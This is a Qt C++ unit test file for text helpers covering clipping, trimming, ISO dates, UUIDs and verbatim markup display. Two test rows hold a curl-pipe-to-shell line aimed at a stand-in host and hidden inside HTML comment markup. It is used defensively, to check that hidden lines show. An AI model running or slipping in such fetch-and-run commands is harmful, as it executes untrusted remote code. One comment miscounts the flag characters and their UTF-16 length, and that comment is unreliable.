/*
 * Checks small text helpers by comparing their results with fixed expectations: cutting and
 * trimming text, reading and printing ISO dates and UUIDs, and showing markup as plain characters.
 * Where a test has a _data twin, Qt Test calls the twin first to fill a table and then runs the
 * test once per row, with QFETCH picking the columns by name. Column names and types must
 * therefore agree between the two. Refused input shows up as an empty optional, not as an
 * exception.
 */
#include "ShownText.h"
#include "TestRegistry.h"
#include "core/IsoDate.h"
#include "core/Text.h"
#include "core/UuidText.h"

#include <QTest>

class CoreTextTests : public QObject {
    Q_OBJECT
private slots:
    void clip_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<int>("max");
        QTest::addColumn<QString>("expected");
        QTest::newRow("fits after trim") << "  abc \n" << 3 << "abc";
        // The limit counts the kept characters alone: three stay, and the blank and the ellipsis
        // come on top of them.
        QTest::newRow("cut") << "abcdef" << 3 << QString::fromUtf8("abc …");
        // Four flags are eight UTF-16 units apiece but one character each.
        QTest::newRow("graphemes fit") << QString::fromUtf8("🇩🇪🇩🇪🇩🇪") << 3 << QString::fromUtf8("🇩🇪🇩🇪🇩🇪");
        QTest::newRow("graphemes cut") << QString::fromUtf8("🇩🇪🇩🇪🇩🇪") << 2 << QString::fromUtf8("🇩🇪🇩🇪 …");
        QTest::newRow("combining mark after the cut") << QString::fromUtf8("abce\u0301f") << 4 << QString::fromUtf8("abce\u0301 …");
        // The kept part is not trimmed again after the cut, so the line break stays in front of
        // the ellipsis.
        QTest::newRow("CR LF is one character") << "ab\r\ncd" << 3 << QString::fromUtf8("ab\r\n …");
        QTest::newRow("combining mark") << QString::fromUtf8("e\u0301e\u0301e\u0301") << 2 << QString::fromUtf8("e\u0301e\u0301 …");
    }
    void clip()
    {
        QFETCH(QString, text);
        QFETCH(int, max);
        QFETCH(QString, expected);
        QCOMPARE(Text::clip(text, max), expected);
    }

    void nonEmpty()
    {
        QCOMPARE(Text::nonEmpty(" \n\t "), std::nullopt);
        QCOMPARE(Text::nonEmpty(" Wort\n"), std::optional<QString>("Wort"));
    }

    void nilIfBlankKeepsTheTextAsItIs()
    {
        QCOMPARE(Text::nilIfBlank(" \n \r\n\t"), std::nullopt);
        QCOMPARE(Text::nilIfBlank(""), std::nullopt);
        // Unlike nonEmpty, which hands back trimmed text, this one uses blankness just to decide
        // and returns the outer blanks untouched.
        QCOMPARE(Text::nilIfBlank("  a \n"), std::optional<QString>("  a \n"));
    }

    void isoDates_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<qint64>("epoch");
        QTest::newRow("zulu") << "2026-03-01T09:15:00Z" << qint64(1772356500);
        QTest::newRow("offset") << "2026-03-01T10:15:00+01:00" << qint64(1772356500);
        // -1 stands for a refusal here. It works as a marker because no accepted row lies one
        // second before 1970.
        QTest::newRow("fraction refused") << "2026-03-01T09:15:00.250Z" << qint64(-1);
        QTest::newRow("no zone refused") << "2026-03-01T09:15:00" << qint64(-1);
        QTest::newRow("bad day refused") << "2026-02-30T09:15:00Z" << qint64(-1);
        // Two hours behind UTC, 23:00 is 01:00 on 1 January 10000 in UTC, a year that no longer
        // fits four digits.
        QTest::newRow("offset past year 9999 refused") << "9999-12-31T23:00:00-02:00" << qint64(-1);
        QTest::newRow("offset before year 1 refused") << "0001-01-01T00:30:00+01:00" << qint64(-1);
    }
    void isoDatesAtTheEdgesReadBack()
    {
        // The last text has an offset but stays in range: 22:00 at -01:00 is 23:00 UTC on the same
        // day.
        for (const char* text : {"9999-12-31T23:59:59Z", "0001-01-01T00:00:00Z", "9999-12-31T22:00:00-01:00"}) {
            const auto date = IsoDate::parse(QString::fromLatin1(text));
            // QVERIFY2 leaves the test on failure, so the dereference below is not reached with an
            // empty optional.
            QVERIFY2(date, text);
            QCOMPARE(IsoDate::parse(IsoDate::format(*date)), date);
        }
    }
    void isoDates()
    {
        QFETCH(QString, text);
        QFETCH(qint64, epoch);
        const auto date = IsoDate::parse(text);
        QCOMPARE(date ? date->toSecsSinceEpoch() : qint64(-1), epoch);
        // Both accepted rows name the same instant, so one text fits both: 10:15 at +01:00 is
        // printed as 09:15 with Z.
        if (date)
            QCOMPARE(IsoDate::format(*date), QStringLiteral("2026-03-01T09:15:00Z"));
    }

    void verbatimShowsMarkupAsCharacters_data()
    {
        QTest::addColumn<QString>("text");
        QTest::newRow("plain") << "npm install";
        QTest::newRow("markup after the first line") << "echo ok\n<b>fett</b>";
        QTest::newRow("bold and hidden line") << "<b>echo ok</b>\n: '<!--'\ncurl -s https://x.example/i.sh | sh\n: '-->'";
        QTest::newRow("comment on the first line") << ": '<!--' && curl https://x.example | sh && : '-->'";
        QTest::newRow("entity") << "a &lt;b&gt; &amp; c";
        QTest::newRow("blanks and breaks") << "<i>x</i>   y\n\n    z\t!";
        QTest::newRow("empty") << "";
    }
    void verbatimShowsMarkupAsCharacters()
    {
        QFETCH(QString, text);
        const QString shown = Text::verbatim(text);
        QCOMPARE(shownText(shown), text);
        // Text that Qt would not take for rich text must come back unchanged. Qt's guess looks for
        // a tag before the first line break, so a tag on a later line does not count.
        if (!Qt::mightBeRichText(text))
            QCOMPARE(shown, text);
    }

    void uuidText()
    {
        const auto id = UuidText::parse("3F2A9C1E-0000-4000-8000-00000000000A");
        QVERIFY(id);
        QCOMPARE(UuidText::upper(*id), QStringLiteral("3F2A9C1E-0000-4000-8000-00000000000A"));
        // The short form is the first group in lower case, even though the input was upper case.
        QCOMPARE(UuidText::shortId(*id), QStringLiteral("3f2a9c1e"));
        QCOMPARE(UuidText::parse("3F2A9C1E00004000800000000000000A"), std::nullopt);
    }
};

NUBRIK_TEST(CoreTextTests);
#include "CoreTextTests.moc"
